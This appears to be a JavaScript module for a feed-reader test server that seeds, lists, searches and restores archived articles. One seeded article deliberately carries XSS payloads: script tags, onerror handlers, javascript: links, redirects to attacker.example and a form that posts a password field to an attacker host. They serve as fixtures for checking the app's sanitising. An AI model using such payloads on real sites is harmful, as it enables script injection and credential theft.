// The server's archive: articles that have left their feed's live list, kept
// under a key, listed and searched in pages, shown one at a time, and brought
// back into the live list by a state change. Each account's archive is made
// on first use from its feeds, the same way every time.
import { readFileSync } from 'node:fs'
import { dirname, join } from 'node:path'
import { fileURLToPath } from 'node:url'
import { badRequest, notFound } from './api.mjs'
import { entrySummary, newId } from './data.mjs'
import { recordChange } from './reading.mjs'

const DEFAULT_PAGE = 50
const MAX_PAGE = 200
/** Archived articles of each account, besides the one without a feed and the hostile one. */
export const ARCHIVED_PER_ACCOUNT = 120
const DAY = 86_400_000

const WORDS = (
  'amber beacon cedar delta falcon glacier hollow indigo juniper kestrel ' +
  'lagoon mosaic nectar opal prairie quartz raven sable tundra umber'
).split(' ')

/** The key of the archived article in place `i`; keys are opaque to clients. */
export const archiveKey = (i) => `k${(Math.imul(i + 1, 2654435761) >>> 0).toString(36)}`

// An article written to break out: markup in its title, script, handlers,
// styles, forms, frames, a base address and links that run code. Nothing of
// it may act in the app.
const HOSTILE_CONTENT = [
  '<p id="app" name="main">Hostile archived text.</p>',
  '<script>window.__archivePwned = "script"</script>',
  '<img src="/x.png" onerror="window.__archivePwned = \'onerror\'">',
  '<a id="hostile-js" href="javascript:window.__archivePwned=\'link\'">Run</a>',
  '<style>body { display: none !important }</style>',
  '<base href="https://attacker.example/">',
  '<meta http-equiv="refresh" content="0; url=https://attacker.example/">',
  '<form action="https://attacker.example/steal"><input name="password"></form>',
  '<iframe src="https://attacker.example/frame"></iframe>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  '<svg><script>window.__archivePwned = "svg"</script></svg>',
].join('')

// The shared corpus of hostile HTML (read in place beside the project, when it
// is there): its snippets join the hostile article, each one a beacon that
// sets `window.__pwned` or asks for `/__test/pwned` when it comes alive.
function attackVectors() {
  const file = join(dirname(fileURLToPath(import.meta.url)), '..', '..', 'shared', 'data', 'html-attack-vectors.json')
  try {
    return JSON.parse(readFileSync(file, 'utf8')).map((vector) => `<div>${vector.html}</div>`).join('')
  } catch {
    return ''
  }
}
const CORPUS = attackVectors()

function phrase(i, n) {
  const out = []
  for (let j = 0; j < n; j += 1) out.push(WORDS[(i * 7 + j * 3) % WORDS.length])
  return out.join(' ')
}

function capitalised(text) {
  return text.charAt(0).toUpperCase() + text.slice(1)
}

function archivedEntry(i, feed, at, extra = {}) {
  const title = capitalised(phrase(i, 4))
  const body = phrase(i + 3, 24)
  const sortAt = new Date(at).toISOString()
  return {
    // The ids these articles had while they were live; restoring gives a new one.
    id: 900_000 + i,
    key: archiveKey(i),
    subscriptionId: feed ? feed.id : null,
    feedTitle: feed ? feed.title : 'Published pages',
    title,
    link: feed ? `${feed.siteUrl}old/${i}` : `https://example.org/pages/old-${i}`,
    author: i % 3 === 0 ? 'Ada Park' : null,
    publishedAt: sortAt,
    sortAt,
    readAt: sortAt,
    unread: false,
    starred: false,
    published: false,
    score: 0,
    note: null,
    labels: [],
    tags: [],
    shareId: null,
    lang: 'en',
    excerpt: capitalised(body.slice(0, 100)),
    contentVersion: `a${i}`,
    content: `<p>${capitalised(body)}.</p>`,
    fullContent: null,
    enclosures: [],
    ...extra,
  }
}

function seededArchive(state, account) {
  const feeds = account.subscriptions
  const start = state.createdAt - 60 * DAY
  const archive = []
  // Newest first: the hostile article, then one whose feed is gone, then the rest.
  archive.push(
    archivedEntry(0, feeds[0] ?? null, start, {
      title: '<img src=x onerror="window.__archivePwned=\'title\'">Hostile archived article',
      link: 'javascript:window.__archivePwned=\'heading\'',
      content: HOSTILE_CONTENT + CORPUS,
    }),
  )
  archive.push(archivedEntry(1, null, start - 3_600_000, { title: 'Page without a feed' }))
  for (let i = 0; i < ARCHIVED_PER_ACCOUNT; i += 1) {
    const feed = feeds.length > 0 ? feeds[i % feeds.length] : null
    archive.push(archivedEntry(i + 2, feed, start - (i + 2) * 7 * 3_600_000))
  }
  return archive
}

function archiveOf(state, account) {
  account.archive ??= seededArchive(state, account)
  return account.archive
}

function intParam(query, name) {
  const text = query[name]
  if (text === undefined) return undefined
  if (!/^-?\d+$/.test(text)) throw badRequest(`"${name}" must be a whole number.`)
  return Number(text)
}

function isTimeZone(text) {
  try {
    new Intl.DateTimeFormat('en', { timeZone: text })
    return true
  } catch {
    return false
  }
}

function searchable(entry) {
  return `${entry.title ?? ''} ${entry.excerpt ?? ''} ${entry.author ?? ''} ${entry.feedTitle}`.toLowerCase()
}

function listArchive({ state, account, query }) {
  const limit = intParam(query, 'limit') ?? DEFAULT_PAGE
  if (limit < 1 || limit > MAX_PAGE) throw badRequest(`"limit" must be from 1 to ${MAX_PAGE}.`)
  let offset = 0
  if (query.cursor !== undefined) {
    const found = /^at-(\d+)$/.exec(query.cursor)
    if (!found) throw badRequest('The cursor is not one of this server.')
    offset = Number(found[1])
  }
  const subscriptionId = intParam(query, 'subscriptionId')
  const q = query.q?.trim()
  // A search reads dates in the searcher's own zone, so it must name one.
  if (q && !(typeof query.timeZone === 'string' && isTimeZone(query.timeZone))) {
    throw badRequest('A search needs "timeZone", an IANA time zone.')
  }
  if (query.q !== undefined && !q) throw badRequest('"q" must not be empty.')

  let found = archiveOf(state, account)
  if (subscriptionId !== undefined) found = found.filter((e) => e.subscriptionId === subscriptionId)
  if (q) {
    const words = q.toLowerCase().split(/\s+/)
    found = found.filter((e) => words.every((word) => searchable(e).includes(word)))
  }
  const page = found.slice(offset, offset + limit)
  const next = offset + page.length
  return { entries: page.map(entrySummary), cursor: next < found.length ? `at-${next}` : null }
}

function archivedOf(state, account, params) {
  const entry = archiveOf(state, account).find((e) => e.key === params.key)
  if (!entry) throw notFound('That article is not in the archive.')
  return entry
}

function withTexts(entry) {
  return { ...entrySummary(entry), content: entry.content, fullContent: entry.fullContent, enclosures: entry.enclosures }
}

const RESTORES = [
  ['starred', true],
  ['published', true],
  ['unread', false],
]

function restoreArchived({ state, account, params, body }) {
  const entry = archivedOf(state, account, params)
  const fields = body !== null && typeof body === 'object' && !Array.isArray(body) ? Object.entries(body) : []
  const change = fields.length === 1 ? RESTORES.find(([name, value]) => fields[0][0] === name && fields[0][1] === value) : undefined
  if (!change) throw badRequest('Restore with exactly one of {"starred": true}, {"published": true} or {"unread": false}.')
  const archive = archiveOf(state, account)
  archive.splice(archive.indexOf(entry), 1)
  const { key: _key, ...rest } = entry
  const live = { ...rest, id: newId(state), [change[0]]: change[1] }
  // Kept newest first, as the live list is.
  const at = account.entries.findIndex((e) => e.sortAt < live.sortAt)
  account.entries.splice(at < 0 ? account.entries.length : at, 0, live)
  recordChange(state, account, live.id)
  return withTexts(live)
}

export const archiveRoutes = [
  { method: 'GET', pattern: '/archive/entries', handler: listArchive },
  { method: 'GET', pattern: '/archive/entries/:key', handler: ({ state, account, params }) => withTexts(archivedOf(state, account, params)) },
  { method: 'POST', pattern: '/archive/entries/:key/restore', handler: restoreArchived },
]
